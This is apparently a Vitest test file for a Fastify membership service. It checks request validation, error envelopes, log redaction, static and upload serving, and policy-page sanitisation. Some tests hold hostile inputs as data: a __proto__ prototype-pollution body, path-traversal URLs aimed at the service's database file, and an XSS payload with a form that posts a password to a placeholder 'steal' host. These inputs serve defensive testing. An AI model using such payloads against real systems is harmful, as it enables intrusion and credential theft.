import { mkdirSync, writeFileSync } from 'node:fs'
import { join } from 'node:path'
import { Writable } from 'node:stream'
import { afterEach, describe, expect, it } from 'vitest'
import { count, startTestService, type TestService } from './testing'

let s: TestService
afterEach(async () => {
  await s?.close()
})

const LOGIN = '/api/auth/member/login'
const JSON_HEADER = { 'content-type': 'application/json' }

describe('refusals', () => {
  // Rows given as strings are raw request text. That is needed for broken JSON, and also for the
  // __proto__ row: in an object literal that key would set the prototype and vanish when
  // serialised, so the service would never see it.
  it.each([
    ['malformed JSON', '{"username": "13800000000", "password": '],
    ['JSON that is not an object', '"13800000000"'],
    ['a list', '[1, 2]'],
    ['phone as a number', { username: 13800000000, password: 'demo1234', loginType: 2, smsCode: '' }],
    ['password as a number', { username: '13800000000', password: 1234, loginType: 2, smsCode: '' }],
    ['password as a list', { username: '13800000000', password: ['demo1234'], loginType: 2, smsCode: '' }],
    ['password missing', { username: '13800000000', loginType: 2, smsCode: '' }],
    ['loginType as an object', { username: '13800000000', password: 'demo1234', loginType: { v: 2 } }],
    ['prototype pollution', '{"username":"13800000000","password":"demo1234","loginType":2,"__proto__":{"x":1}}'],
    ['a password far too long', { username: '13800000000', password: 'x'.repeat(5000), loginType: 2 }],
  ])('answers %s with a 400 envelope and changes nothing', async (_case, body) => {
    s = await startTestService()
    const res = await s.call('POST', LOGIN, { body, headers: JSON_HEADER })
    expect(res.status).toBe(400)
    expect(res.body).toEqual({ code: 400, msg: '请求参数有误' })
    // The phone and password in several rows are those of a real account, so an empty table shows
    // that no session was opened on the way to the refusal.
    expect(count(s.app, 'member_tokens')).toBe(0)
  })

  it('answers malformed JSON on the visitor call without creating an account', async () => {
    s = await startTestService()
    const res = await s.call('POST', '/api/auth/member/youke', { body: '{"loginType":"3"', headers: JSON_HEADER })
    expect(res.body).toEqual({ code: 400, msg: '请求参数有误' })
    // The two accounts are the ones a fresh test service starts with; a third would mean a visitor
    // was created before the body was checked.
    expect(count(s.app, 'members')).toBe(2)
  })

  it('answers unknown paths and methods with a 404 envelope', async () => {
    s = await startTestService()
    for (const [method, url] of [
      ['GET', '/api/qorv-course/api/noAuth/nothingHere'],
      ['POST', '/api/auth/member/nothing'],
      ['GET', '/api/auth/member/login/'],
      ['GET', '/api/qorv-member/api/delAddress/1/more'],
      ['POST', '/static/img/none.png'],
      ['GET', '/static/img/none.png'],
    ] as const) {
      const res = await s.call(method, url)
      expect(res.status, url).toBe(404)
      expect(res.body).toEqual({ code: 404, msg: '接口不存在' })
    }
  })

  it.each([
    ['GET', '/api/auth/member/login', 'POST'],
    ['PUT', '/api/auth/member/login?username=13800000000', 'POST'],
    ['HEAD', '/api/auth/member/login', 'POST'],
    ['POST', '/api/qorv-course/api/noAuth/getMajorCourseVoList', 'GET, HEAD'],
    ['GET', '/api/qorv-member/api/delAddress/12', 'DELETE'],
    ['OPTIONS', '/api/qorv-course/api/getCatalogueUrl/7', 'GET, HEAD'],
  ] as const)('answers %s %s, a method the declared path does not take, with 405 and what it takes', async (method, url, allow) => {
    s = await startTestService()
    const res = await s.app.inject({ method, url })
    expect(res.statusCode).toBe(405)
    expect(res.headers.allow).toBe(allow)
    if (method !== 'HEAD') expect(res.json()).toEqual({ code: 405, msg: '不支持该请求方式' })
  })

  it('answers an unexpected failure with a 500 envelope and no trace', async () => {
    s = await startTestService()
    // Has to be added before the first request, because Fastify accepts no new routes once it has
    // started. The thrown message holds a file path, so the exact comparison below proves that
    // none of it reaches the client.
    s.app.get('/fails', async () => {
      throw new Error('database is on fire at /work/main/server/app.ts:1')
    })
    const res = await s.call('GET', '/fails')
    expect(res.status).toBe(500)
    expect(res.body).toEqual({ code: 500, msg: '服务繁忙，请稍后再试' })
  })

  it('refuses to start with a service call that declares no schema', async () => {
    s = await startTestService()
    expect(() => s.app.post('/api/qorv-member/api/unchecked', async () => ({ code: 200 }))).toThrow(/declares no schema/)
    expect(() => s.app.put('/api/qorv-member/api/unchecked', { schema: { querystring: { type: 'object' } } }, async () => ({ code: 200 }))).toThrow(
      /declares no body schema/,
    )
  })
})

describe('request log', () => {
  it('logs method, path and status but never queries, bodies, passwords or tokens', async () => {
    let log = ''
    const logStream = new Writable({
      write(chunk, _enc, done) {
        log += String(chunk)
        done()
      },
    })
    s = await startTestService({ logStream })
    const token = await s.signIn('13800000000', 'demo1234')
    await s.call('POST', '/api/auth/member/refresh', { token })
    await s.call('PUT', '/api/qorv-member/api/updateUserPwd2?userName=13800000000&newPassword=Secret999&smsCode=123456', {
      token,
      headers: JSON_HEADER,
    })
    await s.call('POST', LOGIN, { body: '{"password":"Secret777', headers: JSON_HEADER })
    const lines = log
      .trim()
      .split('\n')
      .map((l) => JSON.parse(l))
    const calls = lines.filter((l) => l.msg === 'request')
    expect(calls.map((l) => `${l.method} ${l.path}`)).toEqual([
      'POST /api/auth/member/login',
      'POST /api/auth/member/refresh',
      'PUT /api/qorv-member/api/updateUserPwd2',
      'POST /api/auth/member/login',
    ])
    expect(calls.map((l) => l.status)).toEqual([200, 200, expect.any(Number), 400])
    expect(calls.every((l) => typeof l.ms === 'number')).toBe(true)
    for (const secret of ['demo1234', 'Secret999', 'Secret777', token, 'newPassword']) expect(log).not.toContain(secret)
  })
})

describe('one address', () => {
  it('tells that the client is not built when there is no index.html', async () => {
    s = await startTestService()
    const res = await s.call('GET', '/')
    expect(res.status).toBe(200)
    expect(res.body).toContain('请先运行 npm run build')
  })

  it('serves the built client at "/", hashed assets for a year, other files revalidated', async () => {
    // Process id and time in the name keep parallel or repeated runs from sharing a folder.
    const clientDir = join(await import('node:os').then((os) => os.tmpdir()), `vexadu-client-${process.pid}-${Date.now()}`)
    mkdirSync(join(clientDir, 'assets'), { recursive: true })
    writeFileSync(join(clientDir, 'index.html'), '<!doctype html><title>Vexadu</title><div id="app"></div>')
    writeFileSync(join(clientDir, 'assets', 'index-abc123.js'), 'console.log(1)')
    mkdirSync(join(clientDir, 'static', 'img'), { recursive: true })
    writeFileSync(join(clientDir, 'static', 'img', 'logo.svg'), '<svg xmlns="http://www.w3.org/2000/svg"/>')
    s = await startTestService({ clientDir })
    const index = await s.app.inject({ url: '/' })
    expect(index.statusCode).toBe(200)
    expect(index.body).toContain('<div id="app">')
    // no-cache lets a browser keep the page but makes it ask again before each use, so a new build
    // is noticed through its index.html. Hashed assets can be immutable, because changed content
    // gets a new file name.
    expect(index.headers['cache-control']).toBe('no-cache')
    const asset = await s.app.inject({ url: '/assets/index-abc123.js' })
    expect(asset.headers['cache-control']).toContain('immutable')
    const img = await s.app.inject({ url: '/static/img/logo.svg' })
    expect(img.statusCode).toBe(200)
    expect(img.headers['cache-control']).toBe('no-cache')
  })

  it('serves the drawn media and only files it stored under /uploads/, with no way out of them', async () => {
    s = await startTestService()
    mkdirSync(join(s.dataDir, 'uploads'), { recursive: true })
    writeFileSync(join(s.dataDir, 'uploads', 'a1b2c3d4e5f6.png'), Buffer.from([0x89, 0x50, 0x4e, 0x47]))
    writeFileSync(join(s.dataDir, 'uploads', 'notstored99.png'), Buffer.from([0x89, 0x50, 0x4e, 0x47]))
    await s.app.repos.uploads.add({ fileName: 'a1b2c3d4e5f6.png', mime: 'image/png', size: 4, memberId: null, createdAt: s.clock.now })

    const stored = await s.app.inject({ url: '/uploads/a1b2c3d4e5f6.png' })
    expect(stored.statusCode).toBe(200)
    expect(stored.headers['content-type']).toBe('image/png')
    expect((await s.app.inject({ url: '/media/rules/women.svg' })).headers['content-type']).toContain('image/svg+xml')

    for (const url of [
      '/uploads/notstored99.png',
      '/uploads/..%2Fvexadu.db',
      '/uploads/%2e%2e%2fvexadu.db',
      '/uploads/../vexadu.db',
      '/media/../vexadu.db',
      '/media/%2e%2e/vexadu.db',
      '/media/..%2fvexadu.db',
      '/media/rules/..%2f..%2fvexadu.db',
    ]) {
      const res = await s.app.inject({ url })
      expect(res.statusCode, url).toBe(404)
      expect(res.body).not.toContain('SQLite')
    }
  })

  it('serves the two policy pages from the agreement texts', async () => {
    s = await startTestService()
    const service = await s.call('GET', '/policy/service.html')
    expect(service.status).toBe(200)
    expect(service.body).toContain('<title>用户协议</title>')
    const privacy = await s.call('GET', '/policy/privacy.html')
    expect(privacy.body).toContain('<title>隐私政策</title>')
    expect(privacy.body).toContain('<img src="/media/rules/dlxy1.svg"')
    expect((await s.call('GET', '/policy/women.html')).status).toBe(404)
    // Every plain object inherits a property called constructor, so looking the page name up in an
    // object without an own-key check would find something here instead of answering 404.
    expect((await s.call('GET', '/policy/constructor.html')).status).toBe(404)
  })

  it('draws a policy page from sanitised text, under a policy that forbids scripts, forms and meta refresh', async () => {
    s = await startTestService()
    // Written straight into the table, so the markup reaches the page as stored and the cleaning
    // has to happen when the page is drawn.
    s.app.db
      .prepare('UPDATE rule_texts SET content = ? WHERE id = ?')
      .run(
        '<p>第一条</p><script>alert(1)</script><meta http-equiv="refresh" content="0;url=https://x.test">' +
          '<form action="https://x.test/steal" method="post"><input name="pwd"><button>同意</button></form>' +
          '<img src="x" onerror="alert(2)"><a href="javascript:alert(3)">链接</a><iframe src="https://x.test"></iframe>' +
          '<div style="position:fixed;inset:0">层</div>',
        'fwxy1',
      )
    const res = await s.app.inject({ url: '/policy/service.html' })
    expect(res.statusCode).toBe(200)
    // Only the part from the body tag on is examined, because the page's own head may hold tags
    // such as <meta that are forbidden in the text.
    const body = res.body.slice(res.body.indexOf('<body>'))
    expect(body).toContain('<p>第一条</p>')
    for (const gone of ['<script', '<meta', '<form', '<input', '<button', 'onerror', 'javascript:', '<iframe', 'x.test']) expect(body).not.toContain(gone)
    // The button's label outlives its tag: the markup is removed but the words inside it stay
    // readable.
    expect(body).toContain('同意')
    const csp = String(res.headers['content-security-policy'])
    for (const directive of ["default-src 'none'", "form-action 'none'", "base-uri 'none'", 'sandbox']) expect(csp).toContain(directive)
    // With no script-src, scripts fall back to default-src 'none' and are blocked. Adding the
    // directive could open an exception, so its absence is part of the check.
    expect(csp).not.toContain('script-src')
  })
})
